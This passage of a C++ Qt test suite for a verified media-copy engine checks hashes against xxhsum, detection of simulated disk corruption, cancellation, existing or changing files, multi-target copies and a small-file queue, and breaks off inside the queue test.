// The verified copy engine, its ASC MHL manifests and the pull report, on real files: hashes
// against the system's xxhsum, a copy damaged on the disk, cancels, files already at the target,
// generations and their check.
#include "copy/historylock.h"
#include "copy/mhl.h"
#include "copy/pullreport.h"
#include "copy/verifiedcopy.h"
#include "testsupport.h"

#include <QCryptographicHash>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QRandomGenerator>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QtTest>
#include <ctime>
#include <fcntl.h>
#include <future>
#include <mutex>
#include <sys/stat.h>
#include <thread>
#include <unistd.h>

using namespace qm;
using verified::Outcome;

// QTest keeps table cells by their meta-type, so a type of this project must be declared before it
// can be the type of a column or be read with QFETCH. The macro specialises a Qt template and
// therefore stands outside the namespace below.
Q_DECLARE_METATYPE(verified::Outcome)
Q_DECLARE_METATYPE(verified::Flush)
Q_DECLARE_METATYPE(mhl::ReadLimits)

namespace {

// The generator is seeded, so the same size and seed give the same bytes again. The tests lean on
// this: a table function and its test body each make the source from seed 3 and agree on it
// without passing it on. The size is cast to int, so it has to stay below 2 GiB.
QByteArray randomBytes(qint64 size, quint32 seed) {
    QByteArray bytes(int(size), Qt::Uninitialized);
    QRandomGenerator rng(seed);
    // One 32-bit number is drawn for each byte and cut to its low eight bits. The loop writes the
    // whole array, which the constructor left uninitialized.
    for (char& c : bytes)
        c = char(rng.generate());
    return bytes;
}

// Asks the installed program for the 64-bit hash, as a second opinion that shares no code with the
// engine. A program that does not start, runs longer than a minute or exits with an error gives an
// empty string, which no hash text equals.
QString xxhsum(const QString& path) {
    QProcess p;
    p.start(QStringLiteral("xxhsum"), {QStringLiteral("-H64"), path});
    if (!p.waitForFinished(60000) || p.exitCode() != 0)
        return QString();
    // The program prints the hash, spaces and then the path, so the part before the first space is
    // the hash alone, even when the path has spaces of its own.
    return QString::fromUtf8(p.readAllStandardOutput()).section(QLatin1Char(' '), 0, 0);
}

// What this process has read so far (rchar of /proc/self/io), or -1 where the system does not say.
qint64 bytesReadByThisProcess() {
    // The kernel makes this file up at the moment it is read. rchar counts the bytes that read
    // calls returned to any thread of the process, from the page cache as well as from the disk,
    // so a cached source still counts.
    QFile io(QStringLiteral("/proc/self/io"));
    if (!io.open(QIODevice::ReadOnly))
        return -1;
    // "rchar:" has six characters: of "rchar: 1234", mid(6) leaves " 1234", which trims to 1234.
    for (const QByteArray& line : io.readAll().split('\n'))
        if (line.startsWith("rchar:"))
            return line.mid(6).trimmed().toLongLong();
    return -1;
}

// Damages a file in place: flipping the lowest bit makes the byte differ whatever it was, and the
// size stays the same, so only a look at the content can tell. A QVERIFY that fails in here leaves
// this helper, not the test that called it.
void flipByte(const QString& path, qint64 at) {
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadWrite));
    QVERIFY(file.seek(at));
    char c = 0;
    QVERIFY(file.getChar(&c));
    // Reading the byte moved the position on by one. Without this second seek the changed value
    // would land on the byte after it.
    QVERIFY(file.seek(at));
    // The byte may still sit in the buffer of the QFile; it reaches the file at the latest when
    // the QFile is destroyed at the end of this function.
    QVERIFY(file.putChar(char(c ^ 0x01)));
}

// A media folder and an output folder in a scratch folder.
struct Folders {
    // Deletes the folder and what is in it when the Folders object goes. A QTemporaryDir cannot be
    // copied, so neither can Folders, and the helpers take it by reference.
    QTemporaryDir scratch;
    QString media() const { return scratch.path() + QStringLiteral("/media"); }
    QString out() const { return scratch.path() + QStringLiteral("/out"); }
    // Both folders are made here because a copy into a folder that does not exist fails, as the
    // "nofolder" target of severalTargets shows.
    Folders() {
        QDir().mkpath(media());
        QDir().mkpath(out());
    }
};

// Copies files of the given contents into the output folder and records one generation.
QString copyGeneration(const Folders& f, const QMap<QString, QByteArray>& files) {
    // The keys are paths below the folder, with subfolders where wanted. The result is the path of
    // the manifest or, on failure, a message in its place; callers test it with QFileInfo::exists
    // and print it, so the message shows up in the failed check. The map is walked in key order,
    // which fixes the order of the entries in the manifest.
    QList<mhl::Entry> entries;
    for (auto it = files.cbegin(); it != files.cend(); ++it) {
        const QString source = writeFile(f.media() + QLatin1Char('/') + it.key(), it.value());
        const QString target = f.out() + QLatin1Char('/') + it.key();
        // A key such as "sub/B001.mov" needs its folder before the copy.
        QDir().mkpath(QFileInfo(target).path());
        // A new Control for each file, so that phase, byte count and cancel flag do not carry over
        // from the file before.
        verified::Control control;
        const verified::Result r = verified::copyFile(source, target, control);
        // A skip counts as success too: a second job that names a file already copied finds it
        // identical at the target. It then goes into the manifest with the action Verified instead
        // of Original.
        if (r.outcome != Outcome::Copied && r.outcome != Outcome::SkippedIdentical)
            return QStringLiteral("copy failed: ") + r.reason;
        // Size, time and hash come from the result of the copy, so the manifest records what the
        // engine reported and the file is not hashed again here.
        entries.append(
            {it.key(), r.size, r.modified, r.xxh64,
             r.outcome == Outcome::Copied ? mhl::Action::Original : mhl::Action::Verified,
             QDateTime::currentDateTime()});
    }
    QString error;
    mhl::Creator creator = mhl::thisCreator();
    const std::optional<QString> path = mhl::writeGeneration(f.out(), entries, creator, &error);
    return path ? *path : QStringLiteral("no manifest: ") + error;
}

// Runs a call that a named pipe could block. When it has not returned within a generous limit, a
// writer opens and closes the pipe so that the reader sees its end, and false is returned.
template <class Call> bool returnsBesidePipe(const QString& pipe, Call call) {
    // The task is moved into a thread of its own, and the future becomes ready when the call
    // returns. The test thread can thus wait with a limit instead of hanging in the call itself.
    std::packaged_task<void()> task(call);
    std::future<void> done = task.get_future();
    std::thread thread(std::move(task));
    const bool returned = done.wait_for(std::chrono::seconds(60)) == std::future_status::ready;
    if (!returned) {
        // Opening a pipe for writing with O_NONBLOCK fails at once when nobody has it open for
        // reading, so this rescue cannot hang either. If a reader is blocked, the open lets it go
        // on and the close gives it the end of the file.
        const int fd = ::open(QFile::encodeName(pipe).constData(), O_WRONLY | O_NONBLOCK);
        if (fd >= 0)
            ::close(fd);
    }
    // The join is needed on both ways: destroying a thread that is still joinable ends the
    // program, and the call works on local variables of the caller by reference, so it must be
    // over before this function returns.
    thread.join();
    return returned;
}

} // namespace

// QTest finds the tests through the private slots. A slot whose name ends in _data is not a test;
// it fills the table for the slot of the same name without that ending, which then runs once for
// each row. A new test needs its slot declared here, or it is not run.
class TestVerifiedCopy : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void hashesAgreeWithXxhsum_data();
    void hashesAgreeWithXxhsum();
    void damagedCopyFails_data();
    void damagedCopyFails();
    void cancelLeavesNothing_data();
    void cancelLeavesNothing();
    void sourceChangingFails();
    void existingTarget_data();
    void existingTarget();
    void mendRecorded_data();
    void mendRecorded();
    void severalTargets_data();
    void severalTargets();
    void queueOfSmallFiles_data();
    void queueOfSmallFiles();
    void refusedPaths_data();
    void refusedPaths();
    void c4Ids_data();
    void c4Ids();
    void twoGenerations();
    void verifyFindsChanges_data();
    void verifyFindsChanges();
    void pipesInHistory_data();
    void pipesInHistory();
    void parseManifest_data();
    void parseManifest();
    void parseChain_data();
    void parseChain();
    void lastGenerationNumber();
    void historyLinksRefused_data();
    void historyLinksRefused();
    void linksInTheFolder_data();
    void linksInTheFolder();
    void historyLimits_data();
    void historyLimits();
    void csvQuoting_data();
    void csvQuoting();
    void formulaCells_data();
    void formulaCells();
    void pullReportFile();
    void largeRecordsInPieces_data();
    void largeRecordsInPieces();
    void recordsNeverReplace();
    void manifestNames_data();
    void manifestNames();
    void historyLock();
    void localTimes_data();
    void localTimes();
};

// The sizes sit at the edges of reading in blocks: no block at all, a block with a single byte, a
// full block with nothing after it, and two full blocks with a rest of 12345 bytes. A cell must
// have exactly the type of its column, hence the casts of the literals to qint64.
void TestVerifiedCopy::hashesAgreeWithXxhsum_data() {
    QTest::addColumn<qint64>("size");
    QTest::newRow("empty") << qint64(0);
    QTest::newRow("one byte") << qint64(1);
    QTest::newRow("exactly one block") << verified::blockSize;
    QTest::newRow("several blocks") << 2 * verified::blockSize + 12345;
}

// The hash of the copy is the hash of the file as xxhsum sees it, the copy is the same bytes with
// the same modification time, and no temporary file stays behind.
void TestVerifiedCopy::hashesAgreeWithXxhsum() {
    QFETCH(qint64, size);
    if (QStandardPaths::findExecutable(QStringLiteral("xxhsum")).isEmpty())
        QSKIP("xxhsum is not installed (Debian package xxhash)");
    Folders f;
    // The size serves as the seed, so a row gives the same bytes in each run.
    const QByteArray bytes = randomBytes(size, quint32(size));
    const QString source = writeFile(f.media() + QStringLiteral("/A001.mov"), bytes);
    // A time long past, 2017-07-14 02:40:00 UTC. A copy that merely got the time of its writing
    // could not match it by chance.
    const QDateTime old = QDateTime::fromSecsSinceEpoch(1500000000);
    {
        // The inner scope closes the file once the time is set, before it is hashed and copied.
        QFile file(source);
        QVERIFY(file.open(QIODevice::ReadWrite));
        QVERIFY(file.setFileTime(old, QFileDevice::FileModificationTime));
    }
    const QString expected = xxhsum(source);
    // Sixteen hex digits are 64 bits. This also stops the test when the helper gave back its empty
    // string, with a clearer failure than the comparisons below would give.
    QCOMPARE(expected.size(), 16);

    QString error;
    // The hash comes back as an optional, empty on failure with the reason in error. An empty file
    // is no failure: it has a hash like any other.
    const std::optional<quint64> hash = verified::hashFile(source, nullptr, false, &error);
    QVERIFY2(hash, qPrintable(error));
    QCOMPARE(verified::hashText(*hash), expected);

    verified::Control control;
    const QString target = f.out() + QStringLiteral("/A001.mov");
    const verified::Result r = verified::copyFile(source, target, control);
    QCOMPARE(r.outcome, Outcome::Copied);
    QCOMPARE(verified::hashText(r.xxh64), expected);
    QCOMPARE(r.size, size);
    QCOMPARE(r.modified, old);
    // The program reads the finished copy itself here, so this does not rest on the hash the
    // engine reports for it.
    QCOMPARE(xxhsum(target), expected);
    QCOMPARE(QFileInfo(target).lastModified(), old);
    QCOMPARE(entriesIn(f.out()), QStringList{QStringLiteral("A001.mov")});
    // The control keeps the last phase after the copy has returned. The file went by twice, once
    // to be copied and once to be read back, yet the count ends at its size and not at double: it
    // counts the bytes of the current phase.
    QCOMPARE(control.phase.load(), int(verified::Verifying));
    QCOMPARE(control.bytesDone.load(), size);
}

// The read-back has to find the damage under either way of flushing.
void TestVerifiedCopy::damagedCopyFails_data() {
    QTest::addColumn<verified::Flush>("flush");
    QTest::newRow("fdatasync") << verified::Flush::EachFile;
    QTest::newRow("data only") << verified::Flush::DataOnly;
}

// The hook afterFlush runs between the writing of the temporary file and its read-back. Damage
// done there stands for a disk that returns other bytes than it was given, and only a comparison
// with what is really in the file can notice it.
void TestVerifiedCopy::damagedCopyFails() {
    QFETCH(verified::Flush, flush);
    Folders f;
    const QString source =
        writeFile(f.media() + QStringLiteral("/A001.mov"), randomBytes(3 << 20, 7));
    const QString target = f.out() + QStringLiteral("/A001.mov");
    verified::Options options;
    options.flush = flush;
    QString seen;
    // The hook is the one place where the test learns the name of the temporary file; it is kept
    // in seen for the checks below.
    options.afterFlush = [&](const QString& temporary) {
        seen = temporary;
        // Offset 2 MiB of a file of 3 MiB, so the damage lies well inside the file and not in its
        // first bytes.
        flipByte(temporary, 2 << 20);
    };
    verified::Control control;
    const verified::Result r = verified::copyFile(source, target, control, options);
    QCOMPARE(r.outcome, Outcome::Failed);
    QCOMPARE(r.reason, QStringLiteral("the copy differs from the source"));
    // While it is written, a copy has a hidden name in the folder of the target itself. After the
    // failure the folder is empty, so neither the temporary file nor a file under the final name
    // is left.
    QVERIFY(QFileInfo(seen).fileName().startsWith(QLatin1Char('.')));
    QCOMPARE(QFileInfo(seen).path(), f.out());
    QCOMPARE(entriesIn(f.out()), QStringList());

    // Undamaged, the same flush gives the copy.
    options.afterFlush = nullptr;
    // The same source, target and options again with the hook taken out. That this succeeds also
    // shows that the failed attempt left nothing in the way of the next one.
    QCOMPARE(verified::copyFile(source, target, control, options).outcome, Outcome::Copied);
    QString error;
    QVERIFY2(verified::syncFileSystem(f.out(), &error), qPrintable(error));
    QCOMPARE(readFile(target), readFile(source));
}

// The first file is 4 GiB, so that copying is still under way when the cancel arrives. For the
// second row the copying has to finish first, so 256 MiB keep the wait short and still leave time
// during the read-back. The casts matter: 4 << 30 does not fit an int.
void TestVerifiedCopy::cancelLeavesNothing_data() {
    QTest::addColumn<qint64>("size");
    QTest::addColumn<int>("phase");
    QTest::newRow("while copying") << (qint64(4) << 30) << int(verified::Copying);
    QTest::newRow("while reading back") << (qint64(256) << 20) << int(verified::Verifying);
}

// A sparse source, so that the test writes next to nothing itself; the cancel comes from another
// thread as soon as the phase has begun.
void TestVerifiedCopy::cancelLeavesNothing() {
    QFETCH(qint64, size);
    QFETCH(int, phase);
    Folders f;
    const QString source = sparseFile(f.media() + QStringLiteral("/A001.mov"), size);
    const QString target = f.out() + QStringLiteral("/A001.mov");
    verified::Control control;
    // Tells the waiting thread to give up when the copy has returned without reaching the phase.
    // Otherwise the loop would never end and the join below would hang.
    std::atomic<bool> finished{false};
    std::thread canceller([&] {
        // Waiting for the phase alone would let the cancel come before the first byte of it. A
        // count above zero shows that work in this phase has really been done.
        while (!finished && (control.phase.load() != phase || control.bytesDone.load() == 0))
            std::this_thread::yield();
        control.cancel = true;
    });
    const verified::Result r = verified::copyFile(source, target, control);
    // Must come before the join, since the other thread may still be in its loop.
    finished = true;
    canceller.join();
    // A copy that got through before the cancel would show here as Copied, so the outcome also
    // proves that the cancel came in time.
    QCOMPARE(r.outcome, Outcome::Cancelled);
    QCOMPARE(entriesIn(f.out()), QStringList());
}

// A source that grows while it is copied (a recorder still writing) is not called a copy.
void TestVerifiedCopy::sourceChangingFails() {
    Folders f;
    const QString source = f.media() + QStringLiteral("/A001.mov");
    QFile file(source);
    QVERIFY(file.open(QIODevice::ReadWrite));
    // Growing an empty file by resize leaves a hole that reads as zeros: 256 MiB to copy without
    // writing them, which gives the writer time to act.
    QVERIFY(file.resize(qint64(256) << 20));
    verified::Control control;
    std::atomic<bool> finished{false};
    // The writer waits until the first bytes are counted, so the engine has begun with the old
    // size, and then appends four bytes. The flag finished ends the wait if the copy returns
    // without having counted anything.
    std::thread writer([&] {
        while (!finished && control.bytesDone.load() == 0)
            std::this_thread::yield();
        // The resize did not move the position, which is still at the start. Without the seek the
        // four bytes would replace the first ones and the file would not grow.
        file.seek(file.size());
        file.write("more");
        // Pushes the bytes out of the buffer of the QFile into the file, where the engine can see
        // the change while it is still copying.
        file.flush();
    });
    const verified::Result r =
        verified::copyFile(source, f.out() + QStringLiteral("/A001.mov"), control);
    finished = true;
    writer.join();
    QCOMPARE(r.outcome, Outcome::Failed);
    QCOMPARE(r.reason, QStringLiteral("the source changed while it was copied"));
    QCOMPARE(entriesIn(f.out()), QStringList());
}

// The source is one block and five bytes long. In the second row the differing byte is the last
// one, past the first full block and at equal size, so neither the sizes nor the first block give
// it away. The row "shorter" holds the beginning of the source, which must not pass for the whole.
void TestVerifiedCopy::existingTarget_data() {
    QTest::addColumn<QByteArray>("existing");
    QTest::addColumn<Outcome>("outcome");
    const QByteArray source = randomBytes(verified::blockSize + 5, 3);
    QByteArray lastByte = source;
    lastByte[lastByte.size() - 1] = char(lastByte.back() ^ 0x40);
    QTest::newRow("identical") << source << Outcome::SkippedIdentical;
    QTest::newRow("same size, last byte differs") << lastByte << Outcome::DifferentExists;
    QTest::newRow("shorter") << source.left(100) << Outcome::DifferentExists;
    QTest::newRow("empty") << QByteArray() << Outcome::DifferentExists;
}

// A file already at the target is never replaced; an identical one is a skip with its hash.
void TestVerifiedCopy::existingTarget() {
    QFETCH(QByteArray, existing);
    QFETCH(Outcome, outcome);
    Folders f;
    // Size and seed are those of the table function, so this is the very source the rows were
    // derived from.
    const QByteArray bytes = randomBytes(verified::blockSize + 5, 3);
    const QString source = writeFile(f.media() + QStringLiteral("/A001.mov"), bytes);
    const QString target = writeFile(f.out() + QStringLiteral("/A001.mov"), existing);
    // Taken after the test has written the file and before the engine sees it, so a rewrite with
    // the same bytes would show as well.
    const QDateTime before = QFileInfo(target).lastModified();
    verified::Control control;
    const verified::Result r = verified::copyFile(source, target, control);
    QCOMPARE(r.outcome, outcome);
    QCOMPARE(readFile(target), existing);
    QCOMPARE(QFileInfo(target).lastModified(), before);
    QCOMPARE(entriesIn(f.out()), QStringList{QStringLiteral("A001.mov")});
    if (outcome == Outcome::SkippedIdentical) {
        // A skip still reports a hash, which copyGeneration needs to record the file. It equals
        // the hash of the source.
        QCOMPARE(r.xxh64, *verified::hashFile(source, nullptr, false, nullptr));
        // The time reported for a skip is that of the file already at the target, not that of the
        // source. The manifest entry thus describes the file that lies in the folder.
        QCOMPARE(r.modified, before);
    } else {
        QCOMPARE(r.reason,
                 QStringLiteral("a different file of the same name is already in the output "
                                "folder"));
    }
}

// Three contents play together: the source, what lies at the target and what the history recorded.
// Mending needs a target that no longer matches its record and a source that does. In the third
// row the target still matches its record, so it is an intact file of another origin; in the
// fourth the source could not restore what was recorded.
void TestVerifiedCopy::mendRecorded_data() {
    QTest::addColumn<QByteArray>("existing");
    QTest::addColumn<QByteArray>("recorded"); // the bytes whose hash the history holds
    QTest::addColumn<Outcome>("outcome");
    const QByteArray source = randomBytes(verified::blockSize + 5, 3);
    QByteArray flipped = source;
    // One bit of byte 1000 differs, so size and almost all of the content still agree with the
    // source.
    flipped[1000] = char(flipped.at(1000) ^ 0x01);
    const QByteArray other = randomBytes(4000, 9);
    QTest::newRow("damaged, source as recorded") << flipped << source << Outcome::Mended;
    QTest::newRow("cut short, source as recorded") << source.left(100) << source << Outcome::Mended;
    QTest::newRow("as recorded, source another file") << other << other << Outcome::DifferentExists;
    QTest::newRow("damaged, source not as recorded")
        << flipped << other << Outcome::DifferentExists;
    // Empty bytes stand for a file the history does not know; the test body turns them into an
    // empty optional instead of the hash of an empty file.
    QTest::newRow("nothing recorded") << flipped << QByteArray() << Outcome::DifferentExists;
}

// A different file at the target is replaced only when the history records it with a hash it no
// longer has and the source has that hash; anything else leaves it as it is.
void TestVerifiedCopy::mendRecorded() {
    QFETCH(QByteArray, existing);
    QFETCH(QByteArray, recorded);
    QFETCH(Outcome, outcome);
    Folders f;
    const QByteArray bytes = randomBytes(verified::blockSize + 5, 3);
    const QString source = writeFile(f.media() + QStringLiteral("/A001.mov"), bytes);
    const QString target = writeFile(f.out() + QStringLiteral("/A001.mov"), existing);
    // The recorded bytes are written to a file beside the media and output folders and hashed
    // there, so that the listing of the output folder below is not disturbed.
    std::optional<quint64> hash;
    if (!recorded.isEmpty())
        hash = *verified::hashFile(writeFile(f.scratch.path() + QStringLiteral("/r"), recorded),
                                   nullptr, false, nullptr);
    int asked = 0;
    verified::Options options;
    // Stands in for the lookup in the history. It knows the one target path; for another path it
    // answers that nothing is recorded and does not count the question.
    options.recordedHash = [&](const QString& at) {
        if (at != target)
            return std::optional<quint64>();
        ++asked;
        return hash;
    };
    verified::Control control;
    const verified::Result r = verified::copyFile(source, target, control, options);
    QCOMPARE(r.outcome, outcome);
    // The engine asks once for a different file, also in the rows where the answer does not lead
    // to mending.
    QCOMPARE(asked, 1);
    QCOMPARE(entriesIn(f.out()), QStringList{QStringLiteral("A001.mov")});
    if (outcome == Outcome::Mended) {
        QCOMPARE(readFile(target), bytes);
        // The mended file has the hash of the source, which is the recorded hash too, so the
        // history agrees with the folder again.
        QCOMPARE(r.xxh64, *hash);
        // The copy takes the time of the source here as well, as a first copy does.
        QCOMPARE(QFileInfo(target).lastModified(), QFileInfo(source).lastModified());
        // A mended file counts as a success but still carries a reason, so that a report can say
        // what was done.
        QVERIFY2(r.reason.startsWith(QStringLiteral("mended: ")), qPrintable(r.reason));
    } else {
        QCOMPARE(readFile(target), existing);
    }
    // Identical files never ask for the record.
    asked = 0;
    // The target is now a new name beside the source. The first call makes the copy and the second
    // finds it there, identical.
    QCOMPARE(verified::copyFile(source, source + QStringLiteral(".no"), control, options).outcome,
             Outcome::Copied);
    QCOMPARE(verified::copyFile(source, source + QStringLiteral(".no"), control, options).outcome,
             Outcome::SkippedIdentical);
    QCOMPARE(asked, 0);
}

// One word for each target, separated by spaces and in the order of the targets; the three lists
// of a row must have the same number of words. A new word in setup needs its branch in the test
// body, and one that has none is treated as a new target.
void TestVerifiedCopy::severalTargets_data() {
    QTest::addColumn<qint64>("size");
    QTest::addColumn<QString>("setup"); // per target: new, identical, different, nofolder, flip
    QTest::addColumn<QString>("outcomes");
    QTest::addColumn<QString>("driveFailed"); // per target: y or n
    QTest::newRow("two new") << qint64(3 << 20) << "new new"
                             << "copied copied"
                             << "n n";
    QTest::newRow("three new, one damaged after its flush") << qint64(3 << 20) << "new flip new"
                                                            << "copied failed copied"
                                                            << "n n n";
    // 70 MiB, to be large enough for the read-back that the name of the row speaks of. The damage
    // is in the first target, and the second must still come through.
    QTest::newRow("large, read back side by side, one damaged") << qint64(70 << 20) << "flip new"
                                                                << "failed copied"
                                                                << "n n";
    QTest::newRow("one already there, one new") << qint64(1000) << "identical new"
                                                << "skipped copied"
                                                << "n n";
    QTest::newRow("a different file at one") << qint64(1000) << "new different new"
                                             << "copied different copied"
                                             << "n n n";
    // The row that sets driveFailed. It tells a target that could not be written at all from a
    // copy that was written and then found damaged, which fails with "n" in the rows above.
    QTest::newRow("one drive's folder gone") << qint64(1000) << "nofolder new new"
                                             << "failed copied copied"
                                             << "y n n";
    QTest::newRow("empty file") << qint64(0) << "new new"
                                << "copied copied"
                                << "n n";
}

// One source to several targets: the source is read once for the new copies; each copy is
// checked on its own, and what fails at one target leaves the others as they would be alone.
void TestVerifiedCopy::severalTargets() {
    QFETCH(qint64, size);
    QFETCH(QString, setup);
    QFETCH(QString, outcomes);
    QFETCH(QString, driveFailed);
    Folders f;
    const QByteArray bytes = randomBytes(size, 5);
    const QString source = writeFile(f.media() + QStringLiteral("/A001.mov"), bytes);
    const QStringList kinds = setup.split(QLatin1Char(' '));
    QStringList targets;
    // Holds folders and not files: the hook gets a temporary name, of which only the folder is
    // known beforehand.
    QSet<QString> flipped;
    for (int i = 0; i < kinds.size(); ++i) {
        const QString folder = f.scratch.path() + QStringLiteral("/drive%1").arg(i);
        targets << folder + QStringLiteral("/A001.mov");
        // The path is already in the list of targets, but its folder is not made, as if the drive
        // had gone.
        if (kinds[i] == QLatin1String("nofolder"))
            continue;
        QVERIFY(QDir().mkpath(folder));
        if (kinds[i] == QLatin1String("identical"))
            writeFile(targets.last(), bytes);
        else if (kinds[i] == QLatin1String("different"))
            writeFile(targets.last(), "other");
        else if (kinds[i] == QLatin1String("flip"))
            flipped.insert(folder);
    }
    verified::Options options;
    std::mutex seen;
    // The mutex lets one call of the hook through at a time, should the copies be flushed on
    // several threads. The byte in the middle of the file is flipped: at 70 MiB that is offset 35
    // MiB.
    options.afterFlush = [&](const QString& temporary) {
        const std::lock_guard<std::mutex> lock(seen);
        if (flipped.contains(QFileInfo(temporary).path()))
            flipByte(temporary, bytes.size() / 2);
    };
    // The count is for the whole process, so it has to be taken right before and right after the
    // copying. The checks below read the files again and would otherwise be counted too.
    const auto readBefore = bytesReadByThisProcess();
    verified::Control control;
    const std::vector<verified::Result> results =
        verified::copyToAll(source, targets, control, options);
    const auto read = bytesReadByThisProcess() - readBefore;
    QCOMPARE(int(results.size()), targets.size());
    QStringList got;
    QStringList drive;
    for (int i = 0; i < targets.size(); ++i) {
        // The results come in the order of the targets.
        const verified::Result& r = results[size_t(i)];
        // Whatever is not one of the three named outcomes becomes "failed", so an unexpected one
        // shows up as a difference in the joined text.
        got << (r.outcome == Outcome::Copied             ? "copied"
                : r.outcome == Outcome::SkippedIdentical ? "skipped"
                : r.outcome == Outcome::DifferentExists  ? "different"
                                                         : "failed");
        drive << (r.driveFailed ? "y" : "n");
        if (r.outcome == Outcome::Copied || r.outcome == Outcome::SkippedIdentical) {
            QCOMPARE(readFile(targets[i]), bytes);
            QCOMPARE(r.xxh64, *verified::hashFile(source, nullptr, false, nullptr));
        }
        // The damaged target must be left with an empty folder: no temporary file and no copy
        // under the final name. The folder that was never made is left out of both checks.
        if (kinds[i] == QLatin1String("flip")) {
            QCOMPARE(r.reason, QStringLiteral("the copy differs from the source"));
            QVERIFY(entriesIn(QFileInfo(targets[i]).path()).isEmpty());
        } else if (kinds[i] != QLatin1String("nofolder")) {
            // No temporary file is left anywhere.
            QCOMPARE(entriesIn(QFileInfo(targets[i]).path()), QStringList{"A001.mov"});
        }
    }
    QCOMPARE(got.join(' '), outcomes);
    QCOMPARE(drive.join(' '), driveFailed);
    // The new copies share one read of the source; each is read back once (the damage done
    // to a copy reads a little too).
    const int fresh = kinds.count("new") + kinds.count("flip") + kinds.count("nofolder");
    // A target that was already there is compared with the source, for which the bound below
    // allows two reads of the size.
    const int compared = kinds.count("identical");
    // For "two new" at 3 MiB the bound is 3 * (1 + 2) + 1 = 10 MiB. An engine that read the source
    // once for each copy would need 3 * (2 + 2) = 12 MiB and fail. In the rows of 1000 bytes the
    // extra megabyte outweighs everything else, so the large rows are the ones that decide. With
    // one new copy there is nothing to share, and the check is left out.
    if (read >= 0 && fresh > 1)
        QVERIFY2(read <= size * (1 + fresh + 2 * compared) + (1 << 20),
                 qPrintable(QStringLiteral("%1 bytes read").arg(read)));
}

void TestVerifiedCopy::queueOfSmallFiles_data() {
    QTest::addColumn<int>("targets");
    QTest::addColumn<bool>("stop");
    QTest::newRow("one target") << 1 << false;
    QTest::newRow("two targets") << 2 << false;
    QTest::newRow("stopped on the way") << 1 << true;
}

// More files than one batch through the queue of small files: each result in the order the files
// came, every copy named only once read back whole, one damaged after its flush failed with
// nothing of it left, and on a stop every file either copied whole or stopped without a trace.
void TestVerifiedCopy::queueOfSmallFiles() {
    QFETCH(int, targets);
    QFETCH(bool, stop);
    QTemporaryDir scratch;
    // The sizes run from 1000 bytes for file 0 to 1000 + 149 * 37 = 6513 for file 149, and each
    // file has its own seed. A result or content that ended up at the wrong file would therefore
    // show.
    const int files = 150;
    const int damaged = 70;
    QStringList sources;
    for (int i = 0; i < files; ++i)
        sources << writeFile(scratch.path() + QStringLiteral("/media/F%1.dpx").arg(i),
                             randomBytes(1000 + i * 37, quint32(i + 1)));
    const auto targetOf = [&](int t, int i) {
        return scratch.path() + QStringLiteral("/out%1/F%2.dpx").arg(t).arg(i);
    };
    for (int t = 0; t < targets; ++t)
        QVERIFY(QDir().mkpath(scratch.path() + QStringLiteral("/out%1").arg(t)));

    // Atomic because the hook may run on more than one thread. The count moves only in the row
    // that stops.
    std::atomic<int> flushed{0};
    // Two signals in opposite directions: reached tells the test that the 40th file has been
    // flushed, and stopped tells the hook that the cancel has been given. Together they fix the
    // moment of the stop, whatever the speed of the machine.
    std::promise<void> reached;
    std::promise<void> stopped;
    std::shared_future<void> stopSeen = stopped.get_future().share();
    verified::Options options;
    options.flush = verified::Flush::DataOnly;
    // The pattern has the folder before the name and dots around it, as in "/out0/.F70.dpx.", so
    // that it matches the temporary file of number 70 and of no other number.
    options.afterFlush = [&](const QString& temporary) {
        // The damaged file's copy in the last target, where only the read-back sees it.
        if (temporary.contains(QStringLiteral("/out%1/.F%2.dpx.").arg(targets - 1).arg(damaged)))
            flipByte(temporary, 10);
        // The comparison with exactly 40 is true for one call, as a promise may be set once only.
        // That call then waits until the cancel has been given, with 110 of the 150 files not yet
        // flushed. The limit of two minutes keeps a failing test from hanging.
        if (stop && ++flushed == 40) {
            reached.set_value();
            stopSeen.wait_for(std::chrono::minutes(2));
        }
    };
    // Guards done, which the callback fills from the threads of the queue.
    std::mutex lock;
    std::vector<verified::CopyQueue::Done> done;
    std::promise<void> all;
    // The callback needs the queue but is handed to its constructor, so it goes through this
    // pointer. The pointer is set before the first file is added, so no result can arrive while it
    // is null.
    verified::CopyQueue* queue = nullptr;
    // One call may take over several results, since take hands out what has finished so far. When
    // the 150th is in, the test is released. The queue is declared after the variables its
    // callbacks refer to, so it is destroyed before them.
    verified::CopyQueue q(options, [&] {
        std::lock_guard<std::mutex> hold(lock);
        for (auto& d : queue->take())
            done.push_back(std::move(d));
        if (int(done.size()) == files)
            all.set_value();
    });
    queue = &q;
    for (int i = 0; i < files; ++i) {
        QStringList to;
        for (int t = 0; t < targets; ++t)
            to << targetOf(t, i);
        // The ids start at 1, so the file at position i has the id i + 1; the order is checked
        // against that below.
        q.add(quint64(i + 1), sources.at(i), to);
    }
    // First the wait for the hook, then the cancel, and only then the release of the hook.
    // Released earlier, the queue might finish the remaining files before the cancel reached it.
    if (stop) {
        QVERIFY(reached.get_future().wait_for(std::chrono::minutes(2)) ==
                std::future_status::ready);
        q.cancel();
        stopped.set_value();
    }
    // This holds for the stopped run too: a cancelled file also delivers a result, so the count
    // still gets to 150.
    QVERIFY(all.get_future().wait_for(std::chrono::minutes(2)) == std::future_status::ready);

    int copied = 0;
    for (int i = 0; i < files; ++i) {
        QCOMPARE(done.at(size_t(i)).id, quint64(i + 1));
        QCOMPARE(int(done.at(size_t(i)).results.size()), targets);
        for (int t = 0; t < targets; ++t) {
            const verified::Result& r = done.at(size_t(i)).results.at(size_t(t));
            const QString at = targetOf(t, i);
            if (r.outcome == Outcome::Copied) {
                ++copied;
                QVERIFY(r.readBack);
                QCOMPARE(readFile(at), readFile(sources.at(i)));
                QCOMPARE(verified::hashText(r.xxh64), xxhsum(sources.at(i)));
                // The copy has the time of its source to the nanosecond, which is finer than the
                // milliseconds of a QDateTime.
                QVERIFY(r.sourceModifiedNs > 0 && r.copyModifiedNs == r.sourceModifiedNs);
            } else if (i == damaged && t == targets - 1 && !stop) {
                QCOMPARE(r.outcome, Outcome::Failed);
                QCOMPARE(r.reason, QStringLiteral("the copy differs from the source"));
                QVERIFY(!QFileInfo::exists(at));
            } else {
                // Beyond the copied files and the one damaged copy, an outcome is allowed only in
                // the stopped run, and there it must be Cancelled with nothing under the final
                // name.
                QVERIFY2(stop, qPrintable(at + ": " + r.reason));
                QCOMPARE(r.outcome, Outcome::Cancelled);
